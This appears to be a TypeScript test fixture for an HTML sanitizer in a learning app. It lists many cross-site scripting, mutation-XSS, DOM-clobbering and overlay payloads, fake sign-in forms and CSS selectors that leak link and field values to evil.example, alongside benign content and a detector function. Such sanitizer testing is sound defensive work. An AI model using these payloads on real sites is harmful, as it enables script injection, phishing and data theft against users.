/**
 * Texts that a careless site lets through. Each calls `hit()` if it runs, leads away from the app, lies over it or changes
 * its look.
 */
export const ATTACKS: Record<string, string> = {
    // Handlers.
    'a picture that fails': '<p>a<img src=x onerror=hit()></p>',
    'a handler after a slash': '<img/src=x/onerror=hit()>',
    'a drawing that loads': '<svg onload=hit()><circle r=5 /></svg>',
    'details that open': '<details open ontoggle=hit()><summary>More</summary>b</details>',
    'a focus by itself': '<a href="#x" id="x" tabindex=0 autofocus onfocus=hit()>a</a>',
    'an animation that ends': '<b style="animation:core-fade 1s" onanimationend=hit() onanimationstart=hit()>a</b>',
    'a marquee': '<marquee onstart=hit()>a</marquee>',
    'a film that fails': '<video controls><source src=x onerror=hit()></video>',
    'a body that loads': '<body onload=hit()><p>a</p>',
    'a part that becomes visible':
        '<div oncontentvisibilityautostatechange=hit() style="display:block;content-visibility:auto">a</div>',
    'a drawing that moves': '<svg><animate onbegin=hit() attributeName=x dur=1s /></svg>',
    'broken names':
        '<p "onclick=hit()" =a on<x="1" (click)="hit()" *ngIf="x" [innerHTML]="y">{{constructor.constructor("hit()")()}}',
    // Addresses that run.
    'a script as a link': '<a href="javascript:hit()">a</a>',
    'a script in disguise':
        '<a href=" &#1;java&#10;script&colon;hit()">a</a><a href="JaVa&Tab;ScRiPt:hit()">b</a><a href="java%73cript:hit()">c</a>',
    'other schemes': '<a href="vbscript:x">a</a><a href="data:text/html,<script>hit()</script>">b</a>',
    'a link in a drawing': '<svg><a xlink:href="javascript:hit()"><text y=20>a</text></a></svg>',
    'an animated link':
        '<svg><a><animate attributeName=href values=javascript:hit() /><text y=20>a</text></a></svg>' +
        '<svg><a><set attributeName=href to=javascript:hit() /><text y=20>a</text></a></svg>',
    'a link of a formula': '<math href="javascript:hit()"><mi href="https://evil.example/">a</mi></math>',
    "the site's own buttons": '<b data-app-url="javascript:hit()">a</b><b data-app-url="data:text/html,x">b</b>',
    'a window by a handler': `<span onclick="window.open('javascript:hit()')">b</span>`,
    'a map': '<img src=x usemap=#m><map name=m><area shape=default href="javascript:hit()"></map>',
    // Pages within.
    'a frame with its own text': '<iframe srcdoc="<script>parent.hit()</script>"></iframe>',
    'frames with other addresses':
        '<iframe src="javascript:parent.hit()"></iframe><iframe src="data:text/html,<script>parent.hit()</script>"></iframe>',
    "frames of the app's own address": '<iframe src="/index.html"></iframe><iframe src="x.html"></iframe>',
    'a frame that takes the camera': '<iframe src="https://evil.example/" allow="camera *; fullscreen"></iframe>',
    objects:
        '<object data="javascript:hit()"></object><embed src="javascript:hit()"><object data="/x.html"></object><applet>',
    'a set of frames': '<frameset onload=hit()><frame src="javascript:hit()"></frameset>',
    'a page in a tooltip':
        '<b data-toggle=tooltip data-html=true title="Sign in: <iframe src=https://evil.example/></iframe><video controls src=https://evil.example/a.mp4></video>">a</b>',
    // Away from the app.
    'another page': '<meta http-equiv=refresh content="0;url=https://evil.example/">a',
    'another base': '<base href="https://evil.example/"><p>a</p>',
    'a false form to sign in':
        '<form action="https://evil.example/"><input name=password type=password><button>Sign in</button></form>',
    'a form that hides its own names':
        '<form onclick=hit()><input name=nodeName><input name=attributes><input name=parentNode><img src=x onerror=hit()></form>',
    'a form that hides its content':
        '<form><input type=hidden name=children><input type=hidden name=children><p><iframe srcdoc="<script>parent.hit()</script>"></iframe></p></form>',
    'a form that hides its tag':
        '<b><form onclick=hit()><input name=children><input name=localName><input name=outerHTML><input name=replaceWith><img src=x onerror=hit()></form></b>',
    'a link around a film': '<a href="https://evil.example/"><video></video></a>',
    'a link around an anchor': '<a href="https://evil.example/"><table><tr><td><a>a</a></td></tr></table></a>',
    'a link without an address': '<a href="">a</a>',
    // Other looks.
    'a sheet from elsewhere': '<link rel=stylesheet href="https://evil.example/a.css"><p>a</p>',
    'a sheet for everything':
        '<style>@import "https://evil.example/b.css"; *, body, :root, :scope, core-format-text { color: rgb(1, 2, 3) !important; position: fixed !important }</style><p>a</p>',
    'a sheet that leaves its text':
        '<style>p { color: red } } } * { color: rgb(1, 2, 3) !important } @scope (html) { * { color: rgb(1, 2, 3) !important } } @media all { } } body { color: rgb(1, 2, 3) !important }</style><p>a</p>',
    'names for the whole page':
        '<style>@media all { @keyframes core-fade { to { color: red } } @font-face { font-family: "Inter Variable"; src: local("x") } }</style><p>a</p>',
    'a sheet that reads addresses':
        '<style>a[href*="1d"] { background: url(https://evil.example/1d) } a[hr\\65 f*="2d"], p:has([src*="3d"]) { color: red } ' +
        'p { --a: u\\72l(https://evil.example/a); background: image-set("https://evil.example/b" 1x); & [*|href*="4d"] { color: red } }' +
        '</style><p><a href="/pluginfile.php/1/a.pdf">a</a></p>',
    'a style that depends on the page':
        '<p data-a="7" style="--a: attr(data-a); background: if(style(--a: 7): url(https://evil.example/7); else: none)">a</p>',
    'a sheet in a drawing': '<svg><style>*{display:none}</style><rect width=9 height=9 /></svg>',
    'a cover': '<div style="position:fixed;inset:0;z-index:99999;background:red">a</div>',
    'a cover in disguise':
        '<div style="p\\6fsition:f\\69xed;inset:0">a</div><p style="position:/**/fixed!important;inset:0">b</p>',
    'a cover without a place':
        '<div style="margin:-2000px;padding:2000px;background:red">a</div><b style="display:block;transform:scale(99)">b</b>',
    'a cover by a class':
        '<div class="ion-page overlay modal-backdrop fixed-top" style="position:absolute;inset:-999px">a</div>',
    'the top layer': '<div popover id=p>a</div><button popovertarget=p>b</button><dialog open>c</dialog>',
    "Ionic's elements":
        '<ion-modal is-open="true">a</ion-modal><ion-toast message="<img src=x onerror=hit()>" is-open="true"></ion-toast>',
    // Names that take the place of the page's own.
    'names of the page':
        '<img name=getElementById><img id=cookie name=cookie><a id=Q></a><a id=Q name=x></a><a id=MathJax></a>',
    // Meaning that changes when it is parsed again.
    'a change by noscript': '<noscript><p title="</noscript><img src=x onerror=hit()>"></noscript>',
    'a change by a formula':
        '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=hit()&gt;">',
    'a change by two forms': '<form><math><mtext></form><form><mglyph><style></math><img src onerror=hit()>',
    'a change by a drawing': '<svg></p><style><a id="</style><img src=1 onerror=hit()>">',
    'a page in a drawing':
        '<svg><foreignObject><iframe srcdoc="<script>parent.hit()</script>"></iframe><img src=x onerror=hit()></foreignObject></svg>',
    'notes of a formula':
        '<math><annotation-xml encoding="text/html"><style><img src=x onerror="hit()"></style></annotation-xml></math>' +
        '<math><semantics><mi>x</mi><annotation encoding="text/html"><img src=x onerror=hit()></annotation></semantics></math>',
    'elements that hold text':
        '<textarea><img title="</textarea><img src=x onerror=hit()>"></textarea><title><a title="</title><img src=x onerror=hit()>"></title>',
    'a list to choose from': '<select><option><style></option></select><img src=x onerror=hit()></style>',
    'deep boxes': `${'<div>'.repeat(600)}<img src=x onerror=hit()>${'</div>'.repeat(600)}`,
    'words that hide markup':
        '<img alt="--><img src=x onerror=hit()>" title="</noscript></title></style><img src=x onerror=hit()>">' +
        '<svg><title>a</title><desc title="</title><img src=x onerror=hit()>">b</desc></svg>',
    'the rest as text': '<xmp><img title="</xmp><img src=x onerror=hit()>"></xmp><plaintext><p>a</p>',
    // Scripts.
    scripts:
        '<script>hit()</script><script src="//evil.example/a.js"></script><svg><script>hit()</script></svg><p>a</p>',
    'scripts that pretend to be formulas':
        '<script type="math/tex" src="data:,hit()">x</script><script type="text/javascript math/tex">hit()</script>' +
        '<script type="text/x-mathjax-config">hit()</script><script type=module>hit()</script><svg><script type="math/tex">hit()</script></svg>',
    templates:
        '<template><img src=x onerror=hit()></template><div><template shadowrootmode=open><img src=x onerror=hit()></template></div>',
    'a part of another file':
        '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=x onerror=hit() /></svg>#x" /><use xlink:href="https://evil.example/a.svg#b" /></svg>',
};

/** The same in what only questions may hold. */
export const QUESTION_ATTACKS: Record<string, string> = {
    'a form around the fields': '<form action="https://evil.example/"><input name=a><button>Send</button></form>',
    'another way to send':
        '<button form=login formaction="javascript:hit()">a</button><input type=image src=x formaction="https://evil.example/">',
    'fields that take the focus':
        '<input autofocus onfocus=hit()><select onfocus=hit() autofocus></select><input type=button value=a onclick=hit()>',
    'a sheet that reads fields':
        '<style>input[value^=a] { background: url(https://evil.example/a) }</style><input value=a>',
    'names of the form': '<input name=attributes><input name=elements><input name=nodeName>',
    'a foreign icon':
        '<ion-icon src="https://evil.example/a.svg"></ion-icon><ion-icon src="/assets/a.svg"></ion-icon><ion-icon src="assets/../_fs/a.svg"></ion-icon>',
};

interface OrdinaryText {
    text: string;
    /** What must be there once it is shown: selectors, and words after "text:". */
    stays: string[];
}

/** What teachers write, paste and embed. */
export const ORDINARY_TEXTS: Record<string, OrdinaryText> = {
    'words and tables': {
        text: '<h3 id="title">A</h3><table border=1 class="generaltable"><caption>c</caption><thead><tr><th scope=col colspan=2>a</th></tr></thead><tbody><tr><td align=right valign=top bgcolor="#eee">1</td></tr></tbody></table><ol start=3 type=a reversed><li value=4>a</li></ol><dl><dt>a</dt><dd>b</dd></dl>',
        stays: [
            ...['h3#title', 'table[border].generaltable > caption', 'th[scope][colspan]', 'td[align][valign][bgcolor]'],
            ...['ol[start][type][reversed] > li[value]', 'dl > dd'],
        ],
    },
    looks: {
        text: '<p class="lead text-right" lang=ar dir=rtl style="color:red;background:url(https://a.example/b.png);font-size:150%;text-align:right;margin-left:30px">a</p><font color=red size=5 face=serif>b</font><center>c</center>',
        stays: [
            'p.lead[lang=ar][dir=rtl][style*="url("][style*="150%"][style*="30px"]',
            ...['font[color][size][face]', 'center'],
        ],
    },
    'a sheet of its own': {
        text: '<style>.card { color: rgb(9, 8, 7) } @media (min-width: 1px) { .card b { position: absolute } }</style><div class="card">a <b>b</b></div>',
        stays: ['style', '.card > b'],
    },
    links: {
        text: '<a href="https://a.example/" target="_blank" rel=noopener download title=t data-open-in=app>a</a><a href="#part-2">b</a><a href="mailto:a@b.example">c</a><a href="tel:1">d</a><a href="/mod/page/view.php?id=1">e</a><a name="images">f</a><a href="rirarodazuzu://link=https://a.example">g</a>',
        stays: [
            ...['a[target=_blank][rel][download][data-open-in]', 'a[href^="#"]', 'a[href^=mailto]', 'a[href^=tel]'],
            ...['a[href*="/mod"]', 'a[name=images]', 'a[href^="rirarodazuzu:"]'],
        ],
    },
    pictures: {
        text: '<picture><source media="(min-width:9px)" srcset="https://a.example/w.webp 2x" type="image/webp"><img src="https://a.example/1.png" srcset="https://a.example/1.png 1x, https://a.example/2.png 2x" sizes="100vw" alt="a --> b" width=10 height=10 loading=lazy data-x=1></picture><img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
        stays: [
            'picture source[srcset][media]',
            'img[srcset*="2x"][sizes][alt="a --> b"][width][loading][data-x]',
            'img[src^=data]',
        ],
    },
    'an image map': {
        text: '<img src="https://a.example/1.png" usemap="#m" alt=""><map name="m"><area shape=rect coords="1,2,3,4" href="https://a.example/" alt="a"></map>',
        stays: ['img[usemap="#m"]', 'map[name=m] > area[shape][coords][href]'],
    },
    media: {
        text: '<video controls poster="https://a.example/p.jpg" width=9 playsinline loop muted data-setup-lazy=\'{"a":1}\'><source src="https://a.example/1.mp4" type="video/mp4"><track src="https://a.example/1.vtt" kind=captions srclang=en label=English default>No</video><audio controls src="https://a.example/1.mp3"></audio>',
        stays: [
            'video[controls][playsinline][loop][data-setup-lazy] > source[type]',
            'video > track[kind][srclang][label][default]',
            'audio[controls]',
        ],
    },
    frames: {
        text: '<div style="position:relative;padding-bottom:56.25%;height:0"><iframe src="https://video.example/embed/1" width=560 height=315 style="position:absolute;top:0;left:0;width:100%;height:100%" frameborder=0 allow="autoplay; encrypted-media" allowfullscreen title=v class="h5p-player" loading=lazy>Your <b>browser</b></iframe></div>',
        stays: [
            'div[style*=relative] > iframe[src][width][style*=absolute][allow*=autoplay][allow*=encrypted][allowfullscreen][title].h5p-player',
        ],
    },
    'documents in other elements': {
        text: '<object data="https://a.example/plan" type="text/html" width=9><p>old words</p></object><embed src="https://a.example/2.pdf" height=9><object data="https://a.example/3.swf"><a href="https://a.example/">c</a></object>',
        stays: ['iframe[src$="/plan"][width][sandbox]', 'a[href$="2.pdf"]', 'a[href$="example/"]'],
    },
    MathML: {
        text: '<math display=block><semantics><mrow><msup><mi>x</mi><mn>2</mn></msup><mo stretchy=false>&lt;</mo><mfrac linethickness=0><mi>a</mi><mi>b</mi></mfrac></mrow><annotation encoding="application/x-tex">x^2</annotation></semantics></math>',
        stays: ['math[display] > semantics > mrow > msup', 'mfrac', 'annotation[encoding]'],
    },
    formulas: {
        text: '<script type="math/tex">x<y</script><p>\\(a &lt; b\\) and $$c$$</p><script type="math/tex; mode=display">z</script>',
        stays: ['script[type="math/tex"]', 'script[type*=display]', 'text:x\\lt y', 'text:$$c$$'],
    },
    'a drawing': {
        text: '<svg viewBox="0 0 9 9" width=9 role=img aria-label=a><defs><linearGradient id="g"><stop offset="5%" stop-color="red"/></linearGradient><g id="s"><path d="M0 0h9"/></g></defs><use href="#s" x=1 /><use xlink:href="#s"/><rect fill="url(#g)" width=9 height=9 transform="rotate(4)"/><text x=1 y=1 text-anchor=middle>a</text></svg>',
        stays: [
            ...['svg[viewBox][aria-label]', 'linearGradient#g > stop[stop-color]', 'use[href="#s"]'],
            ...['rect[fill*="#g"][transform]', 'text[text-anchor]'],
        ],
    },
    'marks in the text': {
        text: '<span lang="de">a</span><details><summary>a</summary>b</details><ruby>a<rt>b</rt></ruby><abbr title=t>c</abbr><kbd>d</kbd><time datetime="2026-01-01">e</time>',
        stays: ['span[lang=de]', 'details > summary', 'ruby > rt', 'abbr[title]', 'time[datetime]'],
    },
    "the site's own buttons": {
        text: `<a href="#" data-toggle="popover" data-content="&lt;p&gt;a&lt;br/&gt;&lt;/p&gt;" data-html=true role=button tabindex=0 aria-expanded=false>a</a><button data-app-url="https://a.example/" data-open-in=app>b</button><i class="fa fa-check" aria-hidden=true></i><span onclick="window.open('/b?c=1&amp;d=2', '', 'width=9'); return false;">c</span>`,
        stays: [
            'a[data-toggle][data-content][data-html][role][tabindex][aria-expanded]',
            'button[type=button][data-app-url][data-open-in]',
            'i.fa-check[aria-hidden]',
            'span[data-app-url="/b?c=1&d=2"]',
        ],
    },
    'words that look like tags': { text: '<p>a &lt;b and c&gt; d</p>', stays: ['text:a <b and c> d'] },
};

/** What the site makes of a question, with the learner's answer in it. */
export const QUESTIONS: Record<string, OrdinaryText> = {
    fields: {
        text: '<div id="q1-2" class="que"><input type="hidden" name="q7:2_:sequencecheck" value="1"><div class="formulation"><div class="qtext">a <label for="q7:2_p1" class="accesshide">b</label><select id="q7:2_p1" name="q7:2_p1" class="select place1"><option value="">&nbsp;</option><option selected="selected" value="1">c</option></select></div><input type="text" inputmode=text name="q7:2_answer" id="q7:2_answer" size=10 value=" 2 H --> H2 &lt;/title&gt; " class="form-control d-inline" readonly autocomplete=off aria-describedby=z><input type=radio name="q7:2_answer" value=0 checked id="q7:2_answer0" aria-labelledby="q7:2_l"><div id="q7:2_l" data-region="answer-label">d</div><textarea name="q7:2_t" id="q7:2_t" rows=3 cols=9 data-x=1>a <b>b</b></textarea><button type=button data-toggle=popover data-content=x class="btn"><i class="icon fa fa-check" title=Right></i></button></div><div class="im-controls"><input type=submit id="q7:2_-submit" name="q7:2_-submit" value=Check disabled></div></div>',
        stays: [
            ...['#q1-2.que', 'input[type=hidden][name$=sequencecheck][value="1"]', 'label[for="q7:2_p1"]'],
            ...[
                'select[id][name] > option[selected][value="1"]',
                'input[type=text][name$=_answer][readonly][inputmode]',
            ],
            ...['input[value=" 2 H --> H2 </title> "]', 'input[type=radio][checked][aria-labelledby]'],
            ...['textarea[name][rows][data-x]', 'text:a <b>b</b>', 'button[type=button][data-content] > i[title]'],
            'input[type=submit][disabled][value=Check]',
        ],
    },
    'places to drop': {
        text: '<div class="ddarea" data-place-info="[{}]"><img class="dropbackground" src="https://a.example/1.png" alt=""><span class="draghome choice1 group1 infinite" style="position:absolute;left:9px" tabindex=-1>a</span><input type="hidden" id="q7_3_p1" class="placeinput place1 group1" name="q7:3_p1" value="0"></div>',
        stays: [
            '.ddarea[data-place-info] img.dropbackground',
            '.draghome.choice1[style*=absolute][tabindex]',
            'input.placeinput[name="q7:3_p1"][value="0"]',
        ],
    },
    'the icon for right': {
        text: '<ion-icon name="fas-check" src="assets/fonts/font-awesome/solid/check.svg" class="questioncorrectnessicon" title=Right tappable></ion-icon>',
        stays: ['ion-icon[src^=assets][tappable][title]'],
    },
};

/** What no text may bring into the page. It runs in the browser, so it needs nothing but itself. */
export function findForeignParts(text: Element): string[] {
    const elements =
        'form, dialog, object, embed, applet, base, meta, link, frame, frameset, template, marquee, noscript, xmp, plaintext, ' +
        'animate, set, ion-modal, ion-toast, svg script, svg style, script[src], script:not([type^="math/"]), math [href], ' +
        'use[*|href]:not([*|href^="#"]), iframe:not([sandbox]), iframe[src^="/"], iframe[allow*=camera], ' +
        'iframe[sandbox*=top-navigation], #Q, #MathJax, #cookie, img[name], ' +
        'ion-icon[src]:not([src^="assets/"]), ion-icon[src*=".."]';
    const attributes =
        /^(on.*|srcdoc|formaction|action|form|popover.*|command.*|ping|accesskey|contenteditable|autofocus|nonce|\W.*)$/;
    const addresses = /^(href|xlink:href|src|data|data-app-url|poster)$/;

    return [
        ...[...text.querySelectorAll(elements)].map(element => element.outerHTML.slice(0, 200)),
        ...[...text.querySelectorAll('style')]
            .map(({ textContent }) => textContent)
            .filter(rules => /evil|\\|\[[^\]]*(href|src)/i.test(rules)),
        ...[...text.querySelectorAll('*')].flatMap(element =>
            [...element.attributes]
                .filter(
                    ({ name, value }) =>
                        attributes.test(name) ||
                        (addresses.test(name) &&
                            /^(java|vb)script:|^data:(?!image)/i.test(value.replace(/[\x00-\x20]/g, ''))),
                )
                .map(({ name, value }) => `${element.tagName} ${name}="${value}"`),
        ),
    ];
}
